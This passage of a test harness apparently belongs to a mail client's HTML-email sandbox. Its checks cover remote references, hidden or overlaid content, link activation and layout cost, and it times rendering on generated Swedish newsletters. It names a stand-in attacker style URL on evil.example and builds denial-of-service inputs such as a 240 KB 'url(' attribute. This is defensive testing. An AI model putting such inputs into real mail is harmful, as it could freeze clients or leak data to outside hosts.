      // An SVG presentation attribute points at nothing outside the mail.
      if (el.namespaceURI === 'http://www.w3.org/2000/svg' && name !== 'style' && /url\(/i.test(a.value) && !/^\s*url\(\s*["']?#/i.test(a.value)) {
        out.dangling.push(el.localName + ' ' + a.name);
      }
    }
    if (Array.from(el.attributes).some((a) => /data:image\/svg/i.test(a.value))) out.dropped.push('SVG picture in ' + el.localName);
    // Only links lead anywhere.
    if (el.localName !== 'a' && el.localName !== 'area' && (el.hasAttribute('href') || el.hasAttributeNS('http://www.w3.org/1999/xlink', 'href'))) {
      out.prevented.push('address on ' + el.localName);
    }
    if (el.localName === 'use') {
      const target = ids.get((el.getAttribute('href') || el.getAttributeNS('http://www.w3.org/1999/xlink', 'href') || '').slice(1));
      if (target && (target.localName === 'use' || target.querySelector('use'))) out.heavy.push('nested use #' + target.id);
      useText += target ? target.textContent.length : 0;
    }
    if ((el.localName === 'td' || el.localName === 'th') && el.rowSpan > el.parentElement.parentElement.rows.length - el.parentElement.sectionRowIndex) {
      out.heavy.push('rowspan ' + el.rowSpan);
    }
    if (el.localName === 'table' && /table/.test(getComputedStyle(el).display) && gridSlots(el) > 200000) {
      out.heavy.push('table of ' + el.rows.length + ' rows and ' + gridSlots(el) + ' slots');
    }
    if (el.namespaceURI === 'http://www.w3.org/2000/svg') {
      for (const name of ['opacity', 'fill-opacity', 'stroke-opacity', 'mask', 'clip-path', 'filter']) if (el.hasAttribute(name)) out.hidden.push(el.localName + ' ' + name);
    }
    if (n >= 20000) return;
    const cs = getComputedStyle(el);
    // Nothing of the mail is hidden, covered or drawn again by its style: no clipping, mask,
    // reflection, transform, zoom or faint colour, nothing taken out of the flow or set out of
    // sight.
    const faint = (colour) => /rgba\(.*, (0|0?\.\d+)\)$/.test(colour) || colour === 'transparent';
    const hiding = { clipPath: cs.clipPath !== 'none', mask: (cs.maskImage || cs.webkitMaskImage || 'none') !== 'none', opacity: Number(cs.opacity) < 1,
      transform: cs.transform !== 'none' || (cs.translate || 'none') !== 'none' || (cs.scale || 'none') !== 'none' || (cs.rotate || 'none') !== 'none',
      reflect: (cs.webkitBoxReflect || 'none') !== 'none', position: /fixed|absolute|sticky/.test(cs.position), zIndex: cs.zIndex !== 'auto',
      zoom: Number(cs.zoom || 1) !== 1 && el !== root.querySelector('.wrap'), textIndent: parseFloat(cs.textIndent) < 0,
      margin: ['marginTop', 'marginRight', 'marginBottom', 'marginLeft'].some((m) => parseFloat(cs[m]) < -4),
      colour: faint(cs.color) || faint(cs.webkitTextFillColor || cs.color), backgroundClip: /text/.test(cs.backgroundClip || cs.webkitBackgroundClip || ''),
      contentVisibility: (cs.contentVisibility || 'visible') !== 'visible' };
    for (const [what, found] of Object.entries(hiding)) if (found) out.hidden.push(el.localName + ' ' + what);
    // The mail's style sheets put no text into the page.
    for (const pseudo of ['::before', '::after']) {
      const content = getComputedStyle(el, pseudo).content;
      if (!/^(none|normal|""|open-quote|close-quote)$/.test(content)) out.generated.push(el.localName + pseudo + ' ' + content);
    }
    if (!/^[a-z-]+$/.test(cs.listStyleType)) out.generated.push(el.localName + ' list-style-type ' + cs.listStyleType);
    if (!/^(auto|none)$/.test(cs.quotes)) out.generated.push(el.localName + ' quotes ' + cs.quotes);
    const hyphen = cs.hyphenateCharacter || cs.webkitHyphenateCharacter;
    if (hyphen && hyphen !== 'auto') out.generated.push(el.localName + ' hyphenate-character ' + hyphen);
    // Nothing paints for long: no filter or blend mode, a few small shadows.
    for (const prop of ['filter', 'backdropFilter', 'webkitBackdropFilter', 'mixBlendMode', 'backgroundBlendMode']) {
      if (cs[prop] && !/^(none|normal)$/.test(cs[prop])) out.heavy.push(el.localName + ' ' + prop);
    }
    for (const prop of ['boxShadow', 'textShadow']) {
      if (cs[prop] === 'none') continue;
      const shadows = cs[prop].split(/,(?![^(]*\))/);
      const blurs = shadows.map((sh) => sh.replace(/[a-z]+\([^)]*\)/g, '').trim().split(/\s+/).map(px));
      if (shadows.length > 4 || blurs.some((b) => Math.abs(b[2] || 0) > 40 || Math.abs(b[3] || 0) > 40)) out.heavy.push(el.localName + ' ' + prop + ' ' + cs[prop].slice(0, 80));
    }
  });
  if (useText > 100000) out.heavy.push('uses copying ' + useText + ' characters');
  // No SVG text long enough to freeze its layout.
  const svgTexts = all.filter((e) => e.localName === 'text' && e.namespaceURI === 'http://www.w3.org/2000/svg').map((e) => e.textContent.length);
  if (svgTexts.some((n) => n > 1000) || svgTexts.reduce((a, b) => a + b, 0) > 5000) out.heavy.push('SVG text of ' + svgTexts.join(', ') + ' characters');
  // No character carries more than 30 combining marks, and no word of text runs across more
  // than a thousand elements (a word ends where a line may break: at a breaking space or a
  // zero-width space, not at a no-break space).
  for (const r of roots) {
    const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT | NodeFilter.SHOW_ELEMENT);
    let word = -1;
    while (w.nextNode()) {
      const n = w.currentNode;
      if (n.nodeType === Node.ELEMENT_NODE) {
        if (word >= 0 && ++word === 1000) out.heavy.push('a word across a thousand elements in ' + n.parentNode.nodeName);
        continue;
      }
      if (n.parentNode.localName === 'style') continue;
      if (/[ \t\n\r\f\u200B]/.test(n.data)) word = /[^ \t\n\r\f\u200B]$/.test(n.data) ? 0 : -1;
      else if (n.data && word < 0) word = 0;
      if (/\p{M}{31}/u.test(n.data)) out.heavy.push('combining marks in ' + n.parentNode.nodeName);
    }
  }
  // No block lays out more than 10,000 nodes in one run of its lines: WebKitGTK lays out all the
  // lines of a block again in every frame that block grows in. An SVG or MathML drawing, or an
  // inline block, counts as one node.
  const HTML = 'http://www.w3.org/1999/xhtml';
  for (const block of all) {
    if (block.namespaceURI !== HTML || /^(inline|contents|none)$/.test(getComputedStyle(block).display)) continue;
    let run = 0;
    let most = 0;
    const visit = (parent) => {
      for (const n of parent.childNodes) {
        if (n.nodeType === Node.TEXT_NODE) {
          if (/\S/.test(n.data)) run++;
          continue;
        }
        if (n.nodeType !== Node.ELEMENT_NODE || n.localName === 'style') continue;
        const shown = n.namespaceURI === HTML ? getComputedStyle(n).display : 'inline-block';
        if (shown === 'none') continue;
        if (shown === 'inline' || shown === 'contents') {
          if (shown === 'inline') run++;
          visit(n);
        } else if (shown.startsWith('inline')) {
          run++;
        } else {
          most = Math.max(most, run);
          run = 0;
        }
      }
    };
    visit(block);
    most = Math.max(most, run);
    if (most > 10000) out.heavy.push(block.localName + ' of ' + most + ' nodes in one run of lines');
  }
  // [selector, attribute]: the attribute stays; [selector, property, value]: the element is
  // drawn with that computed value.
  for (const [selector, attr, value] of keeps || []) {
    const el = roots.map((r) => r.querySelector(selector.replace(/::after$/, ''))).find(Boolean);
    const got = el && (value === undefined ? el.hasAttribute(attr) : getComputedStyle(el, /::after$/.test(selector) ? '::after' : null).getPropertyValue(attr));
    if (value === undefined ? !got : got !== value) out.lost.push(selector + ' ' + attr + (value === undefined ? '' : ' ' + got));
  }
  let depth = 0;
  for (const el of all) {
    let d = 0;
    for (let p = el; p; p = p.parentElement) d++;
    depth = Math.max(depth, d);
  }
  if (depth > 200) out.deep.push(depth);
  // SVG and MathML only draw: no copies, embedded documents, pictures by address, masks,
  // animation or toggles.
  out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link|use|foreignobject|image|pattern|mask|clippath|filter|marker|symbol|switch|animate\w*|set|maction|annotation(-xml)?|mglyph|mphantom)$/
    .test(e.localName.toLowerCase())).map((e) => e.localName);
  for (const st of all.filter((e) => e.localName === 'style')) {
    for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
  }
  // No rule that reads an attribute's value, a language or the pointer decides whether a
  // picture is asked for; the rules are not so many that looking at each for every element
  // costs more than 50 million checks.
  let ruleCount = 0;
  for (const st of all.filter((e) => e.localName === 'style')) {
    const sheet = new CSSStyleSheet();
    sheet.replaceSync(st.textContent);
    const rules = (list) => Array.from(list).flatMap((r) => [r].concat(r.cssRules ? rules(r.cssRules) : []));
    for (const rule of rules(sheet.cssRules)) {
      if (rule.selectorText) ruleCount++;
      if (!rule.style || !/\[[^\]]*=|:(hover|focus|active|visited|lang)/.test(rule.selectorText || '')) continue;
      for (const name of ['display', 'background-image', 'list-style-image']) {
        if (rule.style.getPropertyValue(name)) out.dangling.push('a rule that reads the mail sets ' + name + ': ' + rule.selectorText);
      }
    }
  }
  if (ruleCount * all.length > 5e7) out.heavy.push(ruleCount + ' rules on ' + all.length + ' elements');
  // The mail's CSS holds no custom property and builds no value at drawing time (a value made
  // of var(), env() or attr() carried text away); the page's own lengths counted where they
  // are drawn (--ormel-…) are none of the mail's.
  for (const css of all.filter((e) => e.localName === 'style').map((e) => e.textContent).concat(all.map((e) => e.getAttribute('style') || ''))
    .map((text) => text.replace(/var\(--ormel-[\w-]+\)|--ormel-[\w-]+\s*:/g, ''))) {
    if (/(^|[\s;{])--[\w-]*\s*:/.test(css)) out.heavy.push('custom properties');
    if (/\b(var|env|attr)\(/i.test(css)) out.dangling.push('a value built when drawn: ' + css.slice(0, 60));
  }
  if (hr.left < pane.left - 0.5 || hr.right > pane.right + 0.5 || hr.top < pane.top - 0.5) out.outside.push('host ' + JSON.stringify(hr));
  // Whatever the mail draws stays in its host: every point of the window outside it
  // shows the page itself.
  for (let x = 5; x < innerWidth; x += 40) {
    for (let y = 5; y < innerHeight; y += 40) {
      if (x >= hr.left && x <= hr.right && y >= hr.top && y <= hr.bottom) continue;
      if (document.elementFromPoint(x, y) === host) out.outside.push(`${x},${y}`);
    }
  }
  // The text the reader must see is drawn inside the host, once scrolled to, and the toolbar
  // and header are there to act on the mail.
  if (!document.querySelector('.toolbar .btn') || document.querySelector('.reader h2.subject')?.textContent !== 'Farligt') out.hidden.push('no toolbar or header');
  if (shows) {
    // A toast of a link opened by an earlier case may lie over the end of the mail.
    for (const t of document.querySelectorAll('#toasts > .toast')) t.remove();
    const texts = roots.flatMap((r) => {
      const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT);
      const found = [];
      while (w.nextNode()) if (w.currentNode.data.includes(shows)) found.push(w.currentNode);
      return found;
    });
    if (texts.length) texts[0].parentElement.scrollIntoView({ block: 'center' });
    const range = document.createRange();
    if (texts.length) range.selectNodeContents(texts[0]);
    const r = texts.length ? range.getBoundingClientRect() : null;
    const box = host.getBoundingClientRect();
    // A mail scaled to the pane: WebKitGTK gives the rectangles inside it in its own, unscaled
    // pixels.
    const wrap = root.querySelector('.wrap');
    const zoom = Number(wrap.style.zoom) || 1;
    const k = zoom < 1 && wrap.getBoundingClientRect().width > host.clientWidth * (1 + (1 - zoom) / 2) ? zoom : 1;
    const cx = r ? (r.left + Math.min(r.width, 20) / 2) * k : 0;
    const cy = r ? (r.top + r.height / 2) * k : 0;
    if (!r || r.width < 1 || r.height < 1 || cx < box.left || cx > box.right || cy < box.top || cy > box.bottom ||
      document.elementFromPoint(cx, cy) !== host) out.hidden.push(shows + ' ' + JSON.stringify(r));
  }
  // Every kind of activation of every link, and of anything else with an address, is
  // cancelled (of a mail of thousands, its first links and its last).
  const links = all.filter((e) => e.localName === 'a' || e.localName === 'area' || e.hasAttribute('href') ||
    e.hasAttributeNS('http://www.w3.org/1999/xlink', 'href'));
  for (const link of links.length > 100 ? links.slice(0, 99).concat(links.slice(-1)) : links) {
    for (const init of [{ button: 0 }, { button: 0, ctrlKey: true }, { button: 0, shiftKey: true }]) {
      const ev = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true, ...init });
      link.dispatchEvent(ev);
      if (!ev.defaultPrevented) out.prevented.push('click ' + link.outerHTML.slice(0, 60));
    }
    const aux = new MouseEvent('auxclick', { bubbles: true, cancelable: true, composed: true, button: 1 });
    link.dispatchEvent(aux);
    if (!aux.defaultPrevented) out.prevented.push('auxclick ' + link.outerHTML.slice(0, 60));
  }
  closeModal();
  return out;
}

// Runs in the page with a case shown: clicks its first link, or every link, as the reader does,
// and gives for each the sites the link check's question named (empty: no question).
function asked(every) {
  const mail = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap').shadowRoot;
  const links = Array.from(mail.querySelectorAll('a'));
  return (every ? links : links.slice(0, 1)).map((link) => {
    closeModal();
    link.click();
    const named = Array.from(document.querySelectorAll('#modal p strong'), (e) => e.textContent);
    closeModal();
    return named;
  });
}

// Runs in the page: waits until the shown body is whole (the page's copy of it is done; a large
// one is copied a slice at a time, and its boxes in lines are bounded after) and stops growing.
async function settle() {
  const host = () => document.querySelector('.mail-body');
  const count = () => {
    const root = host().shadowRoot;
    const mail = root.querySelector('.wrap') && root.querySelector('.wrap').shadowRoot;
    return root.querySelectorAll('*').length + (mail ? mail.querySelectorAll('*').length : 0);
  };
  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 50)));
  const job = () => bodyJobs.get(host()) || {};
  while (!job().done || job().bounded === false) await frame();
  for (let before = -1, now = count(); now !== before; before = now, now = count()) await frame();
  // And its drawing held, as the link check reads it (a page from before that watch has none).
  if (typeof whenDrawn === 'function') await new Promise((resolve) => whenDrawn(host(), resolve));
}

// Runs in the page, given [body, its last text, 'html' or 'text']: shows a mail body as the
// reading view does; given [subject, its last text, 'row']: clicks the list's row of that
// subject, so the times run from the click through open_message to the drawn body. Measures
// the first frame with the body, the whole body copied (its last text is there), and the
// longest time the page did not answer (a timer asked every 5 ms); drawn: the frame after the
// whole body.
async function measure([body, last, kind = 'html']) {
  let prev = performance.now();
  let stall = 0;
  const beat = setInterval(() => {
    const now = performance.now();
    stall = Math.max(stall, now - prev);
    prev = now;
  }, 5);
  const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 0)));
  const start = performance.now();
  if (kind === 'row') {
    Array.from(document.querySelectorAll('#list .msg-row')).find((r) => r.textContent.includes(body)).click();
    while (!(S.mode === 'read' && S.view.subject === body && document.querySelector('.mail-body')) && performance.now() - start < 60000) {
      await new Promise((r) => setTimeout(r, 1));
    }
  } else {
    S.view = Object.assign({}, S.view, { html: kind === 'html' ? body : undefined, text: kind === 'html' ? '' : body,
      uid: 990000 + Math.floor(Math.random() * 1000) });
    S.mode = 'read';
    renderMain();
  }
  const rendered = performance.now() - start;
  await frame();
  const first = performance.now() - start;
  // The mail's first screen: the first of its copy drawn.
  const shown = () => {
    const wrap = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap');
    const box = wrap && wrap.shadowRoot && Array.from(wrap.shadowRoot.children).find((el) => el.localName === 'div' && !el.className);
    return Boolean(wrap && (wrap.shadowRoot ? box && box.textContent.trim() : wrap.textContent.trim()));
  };
  while (!shown() && performance.now() - start < 60000) await frame();
  const screen = performance.now() - start;
  // The mail's last element holds its last text once the whole body is there.
  const tail = () => {
    const wrap = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap');
    // The page's own rules for a wide mail and for paper (style elements at the end) are no part of it.
    let end = Array.from((wrap.shadowRoot || wrap).children).filter((el) => !el.classList.contains('give-way') && !el.classList.contains('print-fit')).pop();
    // Inside the page's own block in the mail's tree, when there is one.
    if (end && end.localName === 'div' && !end.className && end.lastElementChild) end = end.lastElementChild;
    return Boolean(end && end.textContent.includes(last));
  };
  while (!tail() && performance.now() - start < 60000) await frame();
  const done = performance.now() - start;
  await frame();
  const drawn = performance.now() - start;
  clearInterval(beat);
  return { rendered: Math.round(rendered), first: Math.round(first), screen: Math.round(screen), done: Math.round(done), drawn: Math.round(drawn), stall: Math.round(stall) };
}

// A plain-text mail of about `bytes`, a web address on every line, ending in `last`.
function longText(bytes, last) {
  let text = '';
  for (let i = 0; text.length < bytes; i++) {
    text += `Rad ${i}: läs mer på https://www.tradgard.example/artikel/${i}. Vi ses i paviljongen på lördag klockan tio.\n`;
  }
  return text + last;
}

// A long mail of lines in one block and a long preformatted part, each more than one block of
// the copy holds, ending in `last`; its lines begin "Rad N:".
function longLines(last) {
  return '<div style="font-family: Georgia, serif">' + Array.from({ length: 1500 }, (_, i) =>
    `Rad ${i}: <b>fet</b> och <a href="https://www.example.se/${i}">länk ${i}</a> slut<br>`).join('\n') + '</div><pre>' +
    Array.from({ length: 800 }, (_, i) => `Rad ${1500 + i}: <span style="color: #275">kod</span> <b>${i}</b>`).join('\n') +
    `</pre><p>${last}</p>`;
}

// Runs in the page with longLines(html's last) shown and settled, given its html: where each of
// its lines begins ([left, top] from the first line's) in the copy, and then with the html put
// into the mail's tree as it comes, laid out by the mail alone.
function linePlaces(html) {
  const mail = document.querySelector('.mail-body').shadowRoot.querySelector('.wrap').shadowRoot;
  const places = () => {
    const w = document.createTreeWalker(mail, NodeFilter.SHOW_TEXT);
    const range = document.createRange();
    const got = [];
    while (w.nextNode()) {
      if (!/^\s*Rad \d+:/.test(w.currentNode.data)) continue;
      const at = w.currentNode.data.indexOf('Rad');
      range.setStart(w.currentNode, at);
      range.setEnd(w.currentNode, at + 3);
      // The drawn letters: WebKitGTK also gives an empty box at the end of the line before.
      const r = Array.from(range.getClientRects()).filter((box) => box.width > 0).pop();
      got.push([Math.round(r.left), Math.round(r.top)]);
    }
    return got.map(([left, top]) => [left - got[0][0], top - got[0][1]]);
  };
  const copied = places();
  Array.from(mail.children).filter((el) => !el.classList.contains('give-way') && !el.classList.contains('print-fit')).pop().innerHTML = html;
  return { copied, raw: places() };
}

// A newsletter of about `bytes` (cards, pictures, links, a style sheet of 300 rules) ending in `last`.
function newsletter(bytes, last) {
  const card = '<table width="600" cellpadding="0" cellspacing="0" class="c7"><tr><td style="padding:10px;font-family:Arial;color:#333">' +
    '<h1>Trädgårdsföreningen – juni</h1><img src="http://bilder.example/sommar.png" width="600" height="240" alt="Sommaräng">' +
    '<div class="card"><h2>Växtbytardag på lördag</h2><p>Ta med sticklingar och frön. Vi bjuder på kaffe och kanelbullar i paviljongen.</p>' +
    '<a class="btn" href="https://www.tradgard.example/vaxtbyte">Läs mer</a></div><div class="card"><h2>Ny kurs: odla i pallkrage</h2>' +
    '<p>Fyra kvällar i augusti. Anmälan senast den 30 juni.</p><p><a href="https://www.tradgard.example/kurser">www.tradgard.example/kurser</a></p></div>' +
    '</td></tr></table>\n';
  let css = '';
  for (let i = 0; i < 300; i++) css += `.c${i} td.x${i} { color: #${(i * 4321).toString(16).padStart(6, '0')}; padding: ${i % 9}px } @media (max-width: 600px) { .c${i} { width: 100% !important } }\n`;
  let html = '<html><head><style>' + css + '</style></head><body style="font-family: Arial, sans-serif">';
  while (html.length < bytes) html += card;
  return html + '<p>' + last + '</p></body></html>';
}

// Mails with one long attribute, each ending in `last`: a 240 KB style attribute of repeated
// "url(" and a 400 KB title.
function longAttributes(last) {
  return [
    ['240 KB style attribute of url(', '<div style="background:' + 'url('.repeat(60 * 1024) + '">Stil</div><p>' + last + '</p>'],
    ['400 KB title', '<p title="' + 'En mycket lång titel. '.repeat(400 * 1024 / 22) + '">Titel</p><p>' + last + '</p>'],
  ];
}

module.exports = CASES;
module.exports.inspect = inspect;
module.exports.asked = asked;
module.exports.measure = measure;
module.exports.settle = settle;
module.exports.newsletter = newsletter;
module.exports.longLines = longLines;
module.exports.linePlaces = linePlaces;
module.exports.longText = longText;
module.exports.longAttributes = longAttributes;
